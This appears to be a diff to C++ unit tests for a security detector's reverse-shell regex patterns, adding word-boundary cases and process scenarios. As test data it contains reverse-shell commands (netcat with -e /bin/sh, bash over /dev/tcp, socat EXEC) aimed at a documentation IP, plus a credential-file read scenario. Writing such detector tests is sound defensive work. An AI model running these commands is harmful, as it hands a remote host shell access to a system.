@@ -84,6 +84,9 @@ TEST(ChainPatternsTest, MatchAsSearchIgnoringCase) {
       {REVERSE_SHELL_ARGS, "nc 203.0.113.7 4444 -e /bin/sh", true},
       {REVERSE_SHELL_ARGS, "ncat 203.0.113.7 4444 -e sh", true},
       {REVERSE_SHELL_ARGS, "xnc 203.0.113.7 -e sh", false},
+      {REVERSE_SHELL_ARGS, "\xC3\xB1nc 203.0.113.7 -e sh", false},  // n-tilde is a word character
+      {REVERSE_SHELL_ARGS, "nc 203.0.113.7 -e\xC3\xA9", false},
+      {REVERSE_SHELL_ARGS, "(nc 203.0.113.7 -e)", true},
       {REVERSE_SHELL_ARGS, "nc 203.0.113.7 -eval", false},
       {REVERSE_SHELL_ARGS, "nc -lvp 4444", false},
       {REVERSE_SHELL_ARGS, "socat TCP:203.0.113.7:80 EXEC:sh", true},
@@ -150,7 +153,9 @@ TEST(ChainPatternsTest, MatchAsSearchIgnoringCase) {
   };
   for (const Case& c : cases) {
     SCOPED_TRACE(std::string(c.pattern.substr(0, 40)) + " ~ " + c.text);
-    EXPECT_EQ(base::Regex::compile(c.pattern)->search(c.text), c.want);
+    // Compiled as the engine compiles step patterns.
+    EXPECT_EQ(base::Regex::compile(base::search_word_boundaries(c.pattern))->search(c.text),
+              c.want);
   }
 }
 
@@ -373,6 +378,12 @@ std::vector<Scenario> scenarios() {
        {spawn(0, 780, "bash", "sshd").cmd("bash -i >& /dev/tcp/203.0.113.7/4444 0>&1")},
        {"reverse_shell_connection"}},
       {"netcat listening", {spawn(0, 780, "nc", "sshd").cmd("nc -lvp 4444")}, {}},
+      {"netcat handing a shell to a remote host",
+       {spawn(0, 780, "nc", "sshd").cmd("nc 203.0.113.7 4444 -e /bin/sh")},
+       {"reverse_shell_connection"}},
+      {"a word that only ends in nc",
+       {spawn(0, 780, "nc", "sshd").cmd("\xC3\xB1nc 203.0.113.7 4444 -e /bin/sh")},
+       {}},
       // 15. credential_read_c2_egress (16 completes as well)
       {"cloud credentials then a tunnel host",
        {fs_write(0, "/home/u/.aws/credentials"),
